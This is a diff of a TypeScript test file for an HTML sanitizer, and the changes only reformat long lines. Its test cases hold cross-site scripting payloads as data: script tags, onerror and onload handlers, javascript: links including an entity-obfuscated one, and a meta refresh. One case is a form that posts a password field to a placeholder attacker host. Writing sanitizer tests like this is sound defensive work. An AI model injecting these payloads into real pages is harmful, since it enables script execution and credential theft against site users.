@@ -10,19 +10,27 @@ function parse(html: string): HTMLElement {
 }
 
 const attrsOf = (root: HTMLElement) =>
-  Array.from(root.querySelectorAll('*')).flatMap((el) => Array.from(el.attributes).map((a) => `${el.tagName.toLowerCase()}@${a.name}`));
+  Array.from(root.querySelectorAll('*')).flatMap((el) =>
+    Array.from(el.attributes).map((a) => `${el.tagName.toLowerCase()}@${a.name}`),
+  );
 
 describe('sanitizeHtml', () => {
   it.each([
     ['a script element', '<p>Hi</p><script>window.__ran = 1</script>'],
     ['an event attribute', '<img src="x.png" onerror="window.__ran = 1">'],
-    ['an svg with onload and a script', '<svg onload="window.__ran = 1"><script>window.__ran = 1</script></svg>'],
+    [
+      'an svg with onload and a script',
+      '<svg onload="window.__ran = 1"><script>window.__ran = 1</script></svg>',
+    ],
     ['a javascript: link', '<a href="javascript:window.__ran = 1">tap</a>'],
     ['an entity-hidden javascript: link', '<a href="jav&#x09;ascript:alert(1)">tap</a>'],
     ['a javascript: iframe', '<iframe src="javascript:window.__ran = 1"></iframe>'],
     ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">'],
     ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
-    ['a form that posts away', '<form action="https://evil.example/steal"><input name="pw"><button>Go</button></form>'],
+    [
+      'a form that posts away',
+      '<form action="https://evil.example/steal"><input name="pw"><button>Go</button></form>',
+    ],
   ])('leaves nothing that can run from %s', (_name, html) => {
     const root = parse(html);
     expect(root.querySelectorAll('script, object, embed, meta, form, input, button').length).toBe(0);
@@ -45,8 +53,14 @@ describe('sanitizeHtml', () => {
 
   it.each([
     ['no sandbox', '<iframe src="https://video.example/embed/1"></iframe>'],
-    ['a generous sandbox', '<iframe src="https://video.example/embed/1" sandbox="allow-same-origin allow-scripts allow-top-navigation"></iframe>'],
-    ['a permissions list', '<iframe src="https://video.example/embed/1" allow="camera; microphone"></iframe>'],
+    [
+      'a generous sandbox',
+      '<iframe src="https://video.example/embed/1" sandbox="allow-same-origin allow-scripts allow-top-navigation"></iframe>',
+    ],
+    [
+      'a permissions list',
+      '<iframe src="https://video.example/embed/1" allow="camera; microphone"></iframe>',
+    ],
   ])('keeps an https iframe with %s, under our own sandbox', (_name, html) => {
     const frames = parse(html).querySelectorAll('iframe');
     expect(frames.length).toBe(1);
